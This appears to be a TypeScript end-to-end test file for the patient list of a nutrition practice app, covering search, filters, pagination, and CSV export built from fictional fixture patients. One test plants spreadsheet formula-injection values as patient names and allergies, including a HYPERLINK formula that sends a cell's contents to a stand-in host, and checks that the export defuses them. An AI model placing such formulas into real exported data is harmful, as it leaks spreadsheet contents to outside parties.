// The patient list over the real back end: what each search and filter finds, archived files
// found by the probe, the saved page, what each cell tells, and the CSV in the back end's order.
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { abrirApp, dialogosDePrueba, type AppDePrueba } from '../../../../test/app';
import { cita, cobro, consulta, paciente, profesional } from '../../../../test/fabrica';
import { Pacientes, type Entrega, type PacienteDecorado } from '../../../db/repository';

type Pagina = AppDePrueba['page'];

/** The names in the table's first column, in the order shown. */
function nombres(page: Pagina): Promise<string[]> {
  return page.$$eval('#pacTabla tbody tr td:first-child a', (as) => as.map((a) => a.textContent ?? ''));
}

async function esperarNombres(page: Pagina, esperados: string[]): Promise<void> {
  await page
    .waitForFunction(
      (e) => JSON.stringify([...document.querySelectorAll('#pacTabla tbody tr td:first-child a')].map((a) => a.textContent)) === e,
      { timeout: 3000 },
      JSON.stringify(esperados),
    )
    .catch(async () => expect(await nombres(page)).toEqual(esperados));
}

async function buscar(page: Pagina, texto: string): Promise<void> {
  await page.$eval('#pacBuscar', (e) => ((e as HTMLInputElement).value = ''));
  await page.type('#pacBuscar', texto);
}

async function irA(page: Pagina): Promise<void> {
  await page.evaluate(() => window.App.navegar('pacientes'));
  await page.waitForSelector('#pacTabla table, #pacTabla .lst-vacio');
}

// A test that holds the records layer back lets it go afterwards.
afterEach(() => vi.restoreAllMocks());

describe('the patient list', () => {
  it('finds by name, document and phone, filters by objective and shows archived matches', async () => {
    const app = await abrirApp({
      preparar: (db) => {
        paciente({ nombre: 'Ana', apellido: 'López', telefono: '11-4567-1959', documento: '30123456', objetivo: 'Bajar de peso' });
        paciente({ nombre: 'Bruno', apellido: 'Díaz', documento: '28.765.432', objetivo: 'Deportivo' });
        paciente({ nombre: 'Carla', apellido: 'Ñandú', telefono: '351 555 0000' });
        const zoe = paciente({ nombre: 'Zoe', apellido: 'Guardada' });
        db.prepare('UPDATE pacientes SET archivado = 1 WHERE id = ?').run(zoe.id);
      },
    });
    await app.listo();
    await irA(app.page);
    const page = app.page;
    expect(await page.$eval('#pacBuscar', (e) => (e as HTMLInputElement).placeholder)).toBe('Nombre, apellido, DNI o teléfono');
    expect(await page.$eval('#topAcciones', (e) => e.textContent)).toBe('⬇️ CSV👤 Paciente nuevo');
    await esperarNombres(page, ['Bruno Díaz', 'Ana López', 'Carla Ñandú']);

    const casos: Array<[string, string[]]> = [
      ['1959', ['Ana López']],
      ['4567 1959', ['Ana López']],
      ['30.123.456', ['Ana López']],
      ['28765432', ['Bruno Díaz']],
      ['lop', ['Ana López']],
      ['nandu carla', ['Carla Ñandú']],
      ['a', ['Bruno Díaz', 'Ana López', 'Carla Ñandú']],
    ];
    for (const [texto, esperados] of casos) {
      await buscar(page, texto);
      await esperarNombres(page, esperados);
    }

    await page.select('#pacObjetivo', 'Deportivo');
    await esperarNombres(page, ['Bruno Díaz']);
    await buscar(page, 'Ana');
    await page.waitForSelector('.lst-vacio');
    expect(await page.$eval('.lst-vacio', (e) => e.textContent)).toBe('No hay pacientes con esa búsqueda.Quitar filtros');

    // No current patient, one archived file: the probe says so, whatever the objective, and
    // the archived list shows what it counted.
    await buscar(page, 'zoe');
    await page.waitForSelector('.lst-archivados');
    expect(await page.$eval('.lst-vacio', (e) => (e as HTMLElement).innerText.replace(/\s+/gu, ' ').trim())).toBe(
      'No hay pacientes con esa búsqueda. 1 paciente archivado coincide: Ver archivados Quitar filtros',
    );
    await page.click('[data-accion="ver-archivados"]');
    await esperarNombres(page, ['Zoe Guardada']);
    expect(await page.$eval('#pacMostrar', (e) => (e as HTMLSelectElement).value)).toBe('archivados');

    await page.click('#pacMostrar');
    await page.select('#pacMostrar', 'deuda');
    await buscar(page, ' ');
    await page.waitForFunction(() => document.querySelector('.lst-vacio') && !document.querySelector('.lst-archivados'));
    await page.select('#pacObjetivo', '');
    await page.waitForFunction(() => document.querySelector('.lst-vacio'));
    expect(await page.$eval('.lst-vacio', (e) => e.textContent)).toBe('No hay pacientes con esa búsqueda.Quitar filtros');
    await page.click('[data-accion="quitar-filtros"]');
    await esperarNombres(page, ['Bruno Díaz', 'Ana López', 'Carla Ñandú']);
    expect(await page.$eval('#pacBuscar', (e) => (e as HTMLInputElement).value)).toBe('');

    // The filters come back with the screen.
    await page.select('#pacObjetivo', 'Bajar de peso');
    await esperarNombres(page, ['Ana López']);
    await page.evaluate(() => window.App.navegar('inicio'));
    await irA(page);
    expect(await page.$eval('#pacObjetivo', (e) => (e as HTMLSelectElement).value)).toBe('Bajar de peso');
    await esperarNombres(page, ['Ana López']);
  });

  it('drops an answer overtaken by a newer search', async () => {
    const app = await abrirApp({
      preparar: () => {
        paciente({ nombre: 'Ana', apellido: 'Uno' });
        paciente({ nombre: 'Beto', apellido: 'Dos' });
      },
    });
    await app.listo();
    await irA(app.page);
    const page = app.page;
    // The answer for "ana" is held back until after the one for "beto" has been drawn.
    const original = Pacientes.listar;
    const pedidas: unknown[] = [];
    vi.spyOn(Pacientes, 'listar').mockImplementation(((f: { busqueda?: string }) => {
      pedidas.push(f?.busqueda);
      if (f?.busqueda === 'ana') return new Promise((ok) => setTimeout(ok, 600)).then(() => original(f));
      return original(f);
    }) as typeof Pacientes.listar);
    await buscar(page, 'ana');
    await new Promise((ok) => setTimeout(ok, 260));
    await buscar(page, 'beto');
    await esperarNombres(page, ['Beto Dos']);
    await new Promise((ok) => setTimeout(ok, 700));
    expect(pedidas).toEqual(['ana', 'beto']);
    expect(await nombres(page)).toEqual(['Beto Dos']);
  });

  it('draws the first page of a long list while the rest is read; a page turn and the CSV pressed meanwhile wait for the whole list', async () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'brenvia-pac-'));
    const archivo = path.join(dir, 'p.csv');
    const app = await abrirApp({
      dialogos: dialogosDePrueba(archivo),
      preparar: () => {
        for (let i = 1; i <= 600; i++) paciente({ nombre: 'Ana', apellido: `Paz ${String(i).padStart(3, '0')}` });
      },
    });
    await app.listo();
    const page = app.page;
    // The records layer stops for a second and a half after its 150th file.
    const original = Pacientes.listar;
    let devuelta = 0;
    vi.spyOn(Pacientes, 'listar').mockImplementation(((f: unknown, entrega?: Entrega<PacienteDecorado>) => {
      if (!entrega) return original(f);
      let n = 0;
      const r = original(f, {
        empezar: (total) => entrega.empezar(total),
        fila: (p) => {
          if (n++ === 150) for (const fin = Date.now() + 1500; Date.now() < fin; );
          entrega.fila(p);
        },
        luego: (pieza) => entrega.luego?.(pieza),
      });
      devuelta = Date.now();
      return r;
    }) as typeof Pacientes.listar);
    // What the page shows, as it shows it: at the first page it presses "Siguiente" and the CSV.
    await page.evaluate(() => {
      const w = window as unknown as { __lineas: Array<[string, number]> };
      w.__lineas = [];
      new MutationObserver(() => {
        const linea = document.querySelector('#pacTabla .pag-info')?.textContent;
        if (!linea || w.__lineas.at(-1)?.[0] === linea) return;
        // The page's clock is fixed: the real time is the timeline's.
        w.__lineas.push([linea, performance.timeOrigin + performance.now()]);
        if (w.__lineas.length === 1) {
          document.querySelector<HTMLButtonElement>('#pacTabla [data-pag="siguiente"]')!.click();
          document.getElementById('pacCSV')!.click();
        }
      }).observe(document.body, { childList: true, subtree: true, characterData: true });
      window.App.navegar('pacientes');
    });
    await page.waitForFunction(() => document.getElementById('avisos')!.textContent!.includes('CSV exportado correctamente.'), { timeout: 10_000 });
    const lineas = await page.evaluate(() => (window as unknown as { __lineas: Array<[string, number]> }).__lineas);
    expect(lineas.map(([l]) => l)).toEqual(['Mostrando 1 a 20 de 600', 'Mostrando 21 a 40 de 600']);
    expect(lineas[0][1]).toBeLessThan(devuelta);
    expect(lineas[1][1]).toBeGreaterThanOrEqual(devuelta);
    expect(await nombres(page)).toEqual(Array.from({ length: 20 }, (_, i) => `Ana Paz ${String(21 + i).padStart(3, '0')}`));
    const csv = fs.readFileSync(archivo, 'utf8').replace(/^\uFEFF/u, '').trim().split('\n');
    expect(csv.slice(1).map((l) => l.split(';')[0])).toEqual(Array.from({ length: 600 }, (_, i) => `Paz ${String(i + 1).padStart(3, '0')}`));
  });

  it('keeps the saved page for the first load only, shows each cell, and writes the CSV in the back end order', async () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'brenvia-pac-'));
    const archivo = path.join(dir, 'p.csv');
    const app = await abrirApp({
      dialogos: dialogosDePrueba(archivo),
      preparar: () => {
        const prof = profesional();
        const ana = paciente({
          nombre: 'Ana', apellido: 'Abad', documento: '30123456', fecha_nacimiento: '1990-05-04', sexo: 'Femenino',
          telefono: '11 4567-1959', email: 'ana@x.com', cobertura: 'OSDE', objetivo: 'Bajar de peso', alergias: 'Maní', dieta: 'Omnívora',
        });
        consulta(ana, prof, { fecha: '2026-09-01', peso: 80, talla: 165, proximo_control: '2026-10-01' });
        consulta(ana, prof, { fecha: '2026-10-05', peso: 78.5, talla: 165 });
        cobro(ana, prof, { importe: 1500 });
        const beto = paciente({ nombre: 'Beto', apellido: 'Bravo', telefono: '351 555-0000 & 0001' });
        consulta(beto, prof, { fecha: '2026-10-02', peso: 70, talla: 170 });
        consulta(beto, prof, { fecha: '2026-10-05', peso: 70, talla: 170, proximo_control: '2026-12-01' });
        cita({ paciente_id: beto.id, profesional_id: prof.id, fecha: '2026-10-07', hora: '10:30' });
        for (let i = 1; i <= 23; i++) paciente({ nombre: 'Zoe', apellido: `Zeta ${String(i).padStart(2, '0')}` });
      },
    });
    await app.listo();
    await irA(app.page);
    const page = app.page;
    await esperarNombres(page, (await nombres(page)).length ? await nombres(page) : []);
    const fila = (n: string) =>
      page.evaluate((x) => {
        const tr = [...document.querySelectorAll('#pacTabla tbody tr')].find((r) => r.querySelector('td a')?.textContent === x)!;
        return [...tr.querySelectorAll('td')].map((td) => (td as HTMLElement).innerText.replace(/\s+/gu, ' ').trim());
      }, n);
    expect(await fila('Ana Abad')).toEqual([
      'Ana Abad ⚠️ Alergia 36 años', 'Bajar de peso', '30123456', '11 4567-1959', '78,5 kg -1,5 kg', '28,8 sobrepeso', '05/10/2026',
      'Control vencido 01/10/2026', '$ 1.500',
    ]);
    expect(await fila('Beto Bravo')).toEqual(['Beto Bravo', '-', '-', '351 555-0000 & 0001', '70 kg', '24,2 normal', '05/10/2026', 'Turno 07/10/2026 10:30', '-']);
    expect(await page.$eval('#pacTabla tbody tr td:first-child .badge', (e) => e.getAttribute('title'))).toBe('Alergias e intolerancias: Maní');
    expect(
      await page.$eval('#pacTabla tbody tr td:last-child .txt-deuda', (e) => getComputedStyle(e).color),
    ).toBe('rgb(185, 28, 28)');
    expect(await page.$eval('#pacTabla tbody tr td:nth-child(8) .txt-deuda', (e) => e.textContent)).toBe('Control vencido');

    // "Próximo" ascending: by date, the control of the 1st before the appointment of the 7th,
    // then those with neither; descending puts those first.
    await page.click('#pacTabla th:nth-child(8) button');
    expect((await nombres(page)).slice(0, 3)).toEqual(['Ana Abad', 'Beto Bravo', 'Zoe Zeta 01']);
    await page.click('#pacTabla th:nth-child(8) button');
    expect((await nombres(page))[0]).toBe('Zoe Zeta 01');

    // Page 2 survives a return; the next load starts at page 1.
    await page.click('#pacTabla th:nth-child(1) button');
    await page.click('[data-pag="siguiente"]');
    expect(await page.$eval('.pag-num', (e) => e.textContent)).toBe('Página 2 de 2');
    await page.evaluate(() => window.App.navegar('inicio'));
    await irA(page);
    expect(await page.$eval('.pag-num', (e) => e.textContent)).toBe('Página 2 de 2');
    expect(await nombres(page)).toEqual(['Zoe Zeta 19', 'Zoe Zeta 20', 'Zoe Zeta 21', 'Zoe Zeta 22', 'Zoe Zeta 23']);
    await buscar(page, 'zoe');
    await page.waitForFunction(() => document.querySelector('.pag-num')?.textContent === 'Página 1 de 2');

    // Sorted by name descending on screen; the file keeps the back end's order.
    await buscar(page, 'a');
    await page.waitForFunction(() => document.querySelector('.pag-info')?.textContent === 'Mostrando 1 a 20 de 25');
    expect(await page.$eval('#pacTabla th:nth-child(1)', (e) => e.getAttribute('aria-sort'))).toBe('ascending');
    await page.click('#pacTabla th:nth-child(1) button');
    expect((await nombres(page))[0]).toBe('Zoe Zeta 23');
    await page.click('#pacCSV');
    await page.waitForFunction(() => document.getElementById('avisos')!.textContent!.includes('CSV exportado correctamente.'));
    expect((app.dialogos.llamadas[0].opciones as { nombre?: string }).nombre).toBe('pacientes-2026-10-06.csv');
    const lineas = fs.readFileSync(archivo, 'utf8').replace(/^\uFEFF/u, '').split('\n');
    expect(lineas[0]).toBe(
      'Apellido;Nombre;DNI;Nacimiento;Sexo;Teléfono;Email;Obra social o prepaga;Objetivo;Alergias e intolerancias;Tipo de alimentación;Peso inicial (kg);Peso actual (kg);IMC;Última consulta;Deuda',
    );
    expect(lineas[1]).toBe('Abad;Ana;30123456;1990-05-04;Femenino;11 4567-1959;ana@x.com;OSDE;Bajar de peso;Maní;Omnívora;80;"78,5";"28,8";2026-10-05;1.500');
    expect(lineas[2]).toBe('Bravo;Beto;;;;351 555-0000 & 0001;;;;;;70;70;"24,2";2026-10-05;0');
    expect(lineas.slice(3).map((l) => l.split(';')[0])).toEqual(Array.from({ length: 23 }, (_, i) => `Zeta ${String(i + 1).padStart(2, '0')}`));
  });

  it('shows a phone as typed, and writes names and allergies a spreadsheet would run as text', async () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'brenvia-pac-'));
    const archivo = path.join(dir, 'p.csv');
    const enlace = '=HYPERLINK("https://x.example/?d="&A2;"Ver ficha")';
    const app = await abrirApp({
      dialogos: dialogosDePrueba(archivo),
      preparar: () => {
        paciente({ nombre: enlace, apellido: 'A', telefono: '11 4567 & 1959', alergias: '@SUMA(1;1)' });
        paciente({ nombre: '=1+1', apellido: 'B', telefono: '+54 11 4567-1959' });
        paciente({ nombre: '+1+1', apellido: 'C', documento: '-30123456' });
        paciente({ nombre: '-1+1', apellido: 'D' });
      },
    });
    await app.listo();
    await irA(app.page);
    const page = app.page;
    await esperarNombres(page, [`${enlace} A`, '=1+1 B', '+1+1 C', '-1+1 D']);
    expect(await page.$$eval('#pacTabla tbody tr td:nth-child(4)', (tds) => tds.map((td) => td.textContent))).toEqual([
      '11 4567 & 1959', '+54 11 4567-1959', '-', '-',
    ]);
    await page.click('#pacCSV');
    await page.waitForFunction(() => document.getElementById('avisos')!.textContent!.includes('CSV exportado correctamente.'));
    const lineas = fs.readFileSync(archivo, 'utf8').replace(/^\uFEFF/u, '').split('\n').slice(1);
    fs.rmSync(dir, { recursive: true, force: true });
    expect(lineas).toEqual([
      `A;"'=HYPERLINK(""https://x.example/?d=""&A2;""Ver ficha"")";;;;11 4567 & 1959;;;;"'@SUMA(1;1)";;;;;;0`,
      "B;'=1+1;;;;'+54 11 4567-1959;;;;;;;;;;0",
      "C;'+1+1;'-30123456;;;;;;;;;;;;;0",
      "D;'-1+1;;;;;;;;;;;;;;0",
    ]);
  });

  it('offers to load the first patient in an empty practice and goes to the new file', async () => {
    const app = await abrirApp();
    await app.listo();
    await irA(app.page);
    const page = app.page;
    expect(await page.$eval('.lst-vacio', (e) => e.textContent)).toBe('Todavía no hay pacientes.＋ Cargar el primero');
    await page.click('[data-accion="primero"]');
    await page.waitForSelector('#pac_nombre');
    await page.type('#pac_nombre', 'Nueva');
    await page.type('#pac_apellido', 'Persona');
    await page.click('#modalPie .btn:not(.gris)');
    await page.waitForFunction(() => /^#\/paciente\/\d+$/u.test(location.hash));
    const id = Number(await page.evaluate(() => location.hash.split('/')[2]));
    expect(await app.api('pacientes:obtener', id)).toMatchObject({ ok: true, data: { nombre_completo: 'Nueva Persona' } });
  });
});
